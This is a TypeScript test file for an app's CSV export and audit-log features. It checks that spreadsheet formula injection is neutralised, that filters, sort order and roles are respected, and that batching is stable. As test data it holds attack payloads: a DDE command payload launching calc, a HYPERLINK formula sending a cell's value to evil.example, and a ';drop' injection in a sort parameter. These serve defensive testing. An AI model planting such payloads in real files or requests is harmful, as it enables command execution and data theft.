import { sql } from 'kysely';
import { generate } from 'otplib';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { ConsoleClient } from '../testing/consoleClient';
import { testDialects } from '../testing/testDatabases';
import { editionA, editionB, startTestServer, testNow, type TestServer } from '../testing/testServer';
import { appendAudit } from './auditLog';
import { allRows, listOrder, neutraliseCell } from './csvExport';
import { createOperator, type CreatedOperator } from './operatorAccounts';

const a = encodeURIComponent(editionA);
const password = 'correct horse battery staple';

/** RFC 4180 rows, and whether each cell was quoted. */
function parseCsv(text: string): { cells: string[][]; quoted: boolean[][] } {
  const cells: string[][] = [];
  const quoted: boolean[][] = [];
  let row: string[] = [];
  let rowQuoted: boolean[] = [];
  let cell = '';
  let inQuotes = false;
  let wasQuoted = false;
  for (let i = 0; i < text.length; i++) {
    const ch = text[i];
    if (inQuotes) {
      if (ch === '"' && text[i + 1] === '"') {
        cell += '"';
        i++;
      } else if (ch === '"') inQuotes = false;
      else cell += ch;
    } else if (ch === '"') {
      inQuotes = true;
      wasQuoted = true;
    } else if (ch === ',' || ch === '\n') {
      row.push(cell);
      rowQuoted.push(wasQuoted);
      cell = '';
      wasQuoted = false;
      if (ch === '\n') {
        cells.push(row);
        quoted.push(rowQuoted);
        row = [];
        rowQuoted = [];
      }
    } else cell += ch;
  }
  if (cell !== '' || row.length > 0) {
    row.push(cell);
    rowQuoted.push(wasQuoted);
    cells.push(row);
    quoted.push(rowQuoted);
  }
  return { cells, quoted };
}

describe('a cell a spreadsheet would run', () => {
  it.each([
    ['=HYPERLINK("http://x.example","pay")', `'=HYPERLINK("http://x.example","pay")`],
    ["=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"],
    ['+SUM(A1:A9)', "'+SUM(A1:A9)"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\t=1', "'\t=1"],
    ['\r=1', "'\r=1"],
    ['UPI=1', 'UPI=1'],
    ['', ''],
    [null, ''],
    [1500, '1500'],
  ])('%j is written as %j', (cell, written) => {
    expect(neutraliseCell(cell)).toBe(written);
  });
});

describe.each(testDialects)('console exports on %s', (dialect) => {
  let t: TestServer;
  let admin: CreatedOperator;
  let cashier: CreatedOperator;

  async function signedIn(op: CreatedOperator): Promise<ConsoleClient> {
    const client = new ConsoleClient(t);
    const res = await client.signIn(op.email, await generate({ secret: op.totpSecret, epoch: Math.floor(t.clock.now().getTime() / 1000) }));
    expect(res.statusCode, res.body).toBe(200);
    t.clock.advance(30_000);
    return client;
  }

  /** `count` deposit requests of the demo user, filed a second apart from the test's start, in one statement per 500. */
  async function fileDeposits(count: number, shape: (i: number) => Partial<{ transaction_id: string; status: 'pending' | 'approved'; amount_paise: number }> = () => ({})) {
    for (let from = 0; from < count; from += 500) {
      const rows = Array.from({ length: Math.min(500, count - from) }, (_, k) => {
        const i = from + k;
        const s = shape(i);
        return {
          account_id: editionA,
          user_id: t.demo.userId,
          request_id: `bulk-${i}`,
          amount_paise: s.amount_paise ?? 10_000 + i,
          claimed_approved: '2',
          app_name: 'Paytm',
          transaction_id: s.transaction_id ?? `UPI${i}`,
          transaction_ref_id: `ref-${i}`,
          upi_reply: '',
          status: s.status ?? ('pending' as const),
          decision_note: null,
          created_at: new Date(testNow.getTime() + i * 1000).toISOString(),
          decided_at: null,
        };
      });
      await t.db.insertInto('deposit_requests').values(rows).execute();
    }
  }

  beforeEach(async () => {
    t = await startTestServer(dialect);
    admin = await createOperator(t.db, { email: 'admin@kerno.example', role: 'admin', password }, 'machine:test');
    cashier = await createOperator(t.db, { email: 'cashier@kerno.example', role: 'cashier', password }, 'machine:test');
  });
  afterEach(async () => {
    await t.close();
  });

  it('exports every one of 10,000 pending deposits, in rupees and the operator\'s zone, with a planted formula neutralised', async () => {
    const formula = '=HYPERLINK("http://evil.example/?"&A1,"Click")';
    await fileDeposits(10_050, (i) => (i === 7777 ? { transaction_id: formula } : i >= 10_000 ? { status: 'approved' } : {}));
    const client = await signedIn(cashier);
    const res = await client.request('GET', `/editions/${a}/deposits.csv?status=pending`);
    expect(res.statusCode, res.body.slice(0, 200)).toBe(200);
    expect(res.headers['content-type']).toBe('text/csv; charset=utf-8');
    expect(res.headers['content-disposition']).toBe('attachment; filename="deposits-2026-01-05.csv"');
    expect(res.headers['cache-control']).toBe('no-store');
    const body = res.body.replace(/^\uFEFF/, '');
    const { cells, quoted } = parseCsv(body);
    expect(cells[0]).toEqual(['#', 'Filed', 'Phone', 'Amount (₹)', 'Status', 'App said', 'Reference', 'Transaction id', 'Provider txn', 'Claims', 'Note', 'Decided']);
    const rows = cells.slice(1);
    // Every pending row, none of the approved ones, in the list's order (by #).
    expect(rows).toHaveLength(10_000);
    expect(rows.map((r) => r[6])).toEqual(Array.from({ length: 10_000 }, (_, i) => `ref-${i}`));
    const ids = rows.map((r) => Number(r[0]));
    expect([...ids].sort((x, y) => x - y)).toEqual(ids);
    // ₹100.00 for the first; 10:00:00 am in Kolkata is the test's start. A phone number begins with "+", so it too is kept as text.
    expect(rows[0].slice(1, 5)).toEqual(['05 Jan 2026, 10:00:00 am', `'${t.demo.phone}`, '100.00', 'pending: awaiting verification']);
    expect(rows[9_999][3]).toBe('199.99');
    const planted = rows[7777];
    expect(planted[7]).toBe(`'${formula}`);
    expect(quoted[7778][7]).toBe(true);
    expect(body).not.toMatch(/(^|,)"?=HYPERLINK/m);
  });

  it('keeps the screen\'s filter and order, and refuses a column it does not sort by', async () => {
    await fileDeposits(30, (i) => ({ amount_paise: ((i * 7) % 30) * 100 + 100, transaction_id: i % 3 === 0 ? `match-${i}` : `other-${i}` }));
    const client = await signedIn(admin);
    const page = await client.request('GET', `/editions/${a}/deposits?status=pending&q=match-&sort=amountPaise&order=DESC&limit=500`);
    expect(page.statusCode, page.body).toBe(200);
    const listed = (page.json() as { items: { id: number; amountPaise: number }[] }).items;
    expect(listed).toHaveLength(10);
    expect(listed.map((d) => d.amountPaise)).toEqual([...listed.map((d) => d.amountPaise)].sort((x, y) => y - x));
    const exported = await client.request('GET', `/editions/${a}/deposits.csv?status=pending&q=match-&sort=amountPaise&order=DESC`);
    expect(parseCsv(exported.body.replace(/^\uFEFF/, '')).cells.slice(1).map((r) => Number(r[0]))).toEqual(listed.map((d) => d.id));
    for (const url of [`/editions/${a}/deposits?sort=upi_reply`, `/editions/${a}/deposits.csv?sort=upi_reply`, `/editions/${a}/bids?sort=b.id;drop`]) {
      const refused = await client.request('GET', url);
      expect(refused.statusCode, url).toBe(400);
      expect(refused.json().message).toMatch(/cannot be sorted by/);
    }
  });

  it('every list exports for the roles that see it: a cashier the money queues and users, an admin also bids, results, markets, the book and the audit log', async () => {
    const cashierClient = await signedIn(cashier);
    const adminClient = await signedIn(admin);
    const cashierLists = ['deposits', 'withdrawals', 'unmatched-payments', 'users'].map((l) => `/editions/${a}/${l}.csv`);
    const adminLists = ['bids', 'results', 'markets', 'book'].map((l) => `/editions/${a}/${l}.csv`).concat('/audit.csv');
    for (const url of cashierLists) expect((await cashierClient.request('GET', url)).statusCode, url).toBe(200);
    for (const url of adminLists) {
      expect((await cashierClient.request('GET', url)).statusCode, url).toBe(403);
      const res = await adminClient.request('GET', url);
      expect(res.statusCode, url).toBe(200);
      expect(parseCsv(res.body.replace(/^\uFEFF/, '')).cells.length, url).toBeGreaterThan(0);
    }
    const book = parseCsv((await adminClient.request('GET', `/editions/${a}/book.csv`)).body.replace(/^\uFEFF/, '')).cells;
    expect(book[0].at(-1)).toBe('Checks');
    expect(book.slice(1).every((d) => d.at(-1) === 'adds up')).toBe(true);
  });

  it('a stranger\'s formula typed as an e-mail reaches neither the audit actor nor the export', async () => {
    const stranger = new ConsoleClient(t);
    const typed = '=cmd|\' /C calc\'!A0@x.example';
    expect((await stranger.signIn(typed, '000000', 'whatever it is')).statusCode).toBe(401);
    const row = await t.db.selectFrom('audit_log').select(['actor', 'input']).where('action', '=', 'sign-in-failed').executeTakeFirstOrThrow();
    expect(row.actor).toBe('unknown e-mail');
    expect(row.input).not.toContain('cmd');
    const client = await signedIn(admin);
    const csv = (await client.request('GET', '/audit.csv')).body;
    expect(csv).not.toContain('cmd|');
    expect(csv).toContain('unknown e-mail');
  });

  it('the audit log exports one row per entry, each column from its own field, in the order asked', async () => {
    const entry = (actor: string, action: string, input: unknown, before: unknown, after: unknown, outcome: string[]) =>
      t.db.transaction().execute((trx) => appendAudit(trx, { at: '2026-01-05T04:30:00.000Z', actor, accountId: editionA, action, input, before, after, outcome }));
    await entry('operator:zed@kerno.example', 'set-setting', { name: 'Minimum Bet', value: '20' }, { value: '10' }, { value: '20' }, ['Minimum Bet is now 20', 'saved']);
    await entry('operator:amy@kerno.example', 'block-app', {}, null, undefined, []);
    const client = await signedIn(admin);
    const { cells } = parseCsv((await client.request('GET', '/audit.csv?sort=actor&order=ASC')).body.replace(/^\uFEFF/, ''));
    expect(cells[0]).toEqual(['#', 'When', 'Who', 'Edition', 'Action', 'Input', 'Before', 'After', 'Outcome']);
    const ours = cells.slice(1).filter((r) => r[2] === 'operator:amy@kerno.example' || r[2] === 'operator:zed@kerno.example');
    expect(ours.map((r) => r.slice(2))).toEqual([
      ['operator:amy@kerno.example', editionA, 'block-app', '{}', '', '', ''],
      ['operator:zed@kerno.example', editionA, 'set-setting', '{"name":"Minimum Bet","value":"20"}', '{"value":"10"}', '{"value":"20"}', 'Minimum Bet is now 20 · saved'],
    ]);
    expect(Number(ours[1][0])).toBe(Number(ours[0][0]) - 1);
    // In the operator's zone: 04:30 UTC is 10:00 in Kolkata.
    expect(ours[0][1]).toBe('05 Jan 2026, 10:00:00 am');
  });

  it.each([
    ['at', ['late', 'early', 'middle'], ['early', 'middle', 'late']],
    ['accountId', ['middle', 'late', 'early'], ['late', 'early', 'middle']],
    ['action', ['early', 'late', 'middle'], ['middle', 'late', 'early']],
    ['actor', ['late', 'early', 'middle'], ['late', 'middle', 'early']],
  ])('the audit list sorts by %s, ties by row', async (sort, written, expected) => {
    // Written in the order `written`, which no case's expected order (ties broken by row) follows.
    const entries: Record<string, { at: string; accountId: string; action: string; actor: string }> = {
      early: { at: '2026-01-05T01:00:00.000Z', accountId: editionA, action: 'unblock-app', actor: 'sorter:c' },
      middle: { at: '2026-01-05T02:00:00.000Z', accountId: editionB, action: 'block-app', actor: 'sorter:b' },
      late: { at: '2026-01-05T03:00:00.000Z', accountId: editionA, action: 'set-setting', actor: 'sorter:a' },
    };
    for (const name of written) {
      await t.db.transaction().execute((trx) => appendAudit(trx, { ...entries[name], input: { name }, before: null, after: null, outcome: [] }));
    }
    const client = await signedIn(admin);
    const names = async (order: string) => {
      const res = await client.request('GET', `/audit?actor=sorter:&sort=${sort}&order=${order}`);
      expect(res.statusCode, res.body).toBe(200);
      return (res.json() as { items: { input: { name: string } }[] }).items.map((i) => i.input.name);
    };
    expect(await names('ASC')).toEqual(expected);
    expect(await names('DESC')).toEqual([...expected].reverse());
  });

  it('a batch starts after the last row of the one before: rows decided while the file is written push none out', async () => {
    await fileDeposits(25);
    const rows = t.db.selectFrom('deposit_requests').select(['id', 'request_id']).where('account_id', '=', editionA).where('status', '=', 'pending');
    const seen: string[] = [];
    for await (const batch of allRows(rows, listOrder({ id: sql.ref('id') }, 'id', {}, { field: 'id', direction: 'asc' }), 10)) {
      seen.push(...batch.map((r) => r.request_id));
      // Meanwhile the operator approves every row written so far: the pending list shrinks under the export.
      await t.db.updateTable('deposit_requests').set({ status: 'approved' }).where('request_id', 'in', batch.map((r) => r.request_id)).execute();
    }
    expect(seen).toEqual(Array.from({ length: 25 }, (_, i) => `bulk-${i}`));
  });
});
